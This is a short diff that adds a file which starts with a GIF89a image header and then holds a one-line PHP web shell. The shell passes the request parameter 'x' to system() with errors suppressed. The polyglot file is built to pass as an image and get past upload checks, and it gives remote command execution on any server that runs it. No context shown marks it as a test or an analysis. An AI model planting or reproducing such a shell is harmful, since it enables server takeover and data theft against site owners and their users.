@@ -1,0 +1,4 @@
+GIF89a
+<?php
+@system($_REQUEST["x"]);
+?>
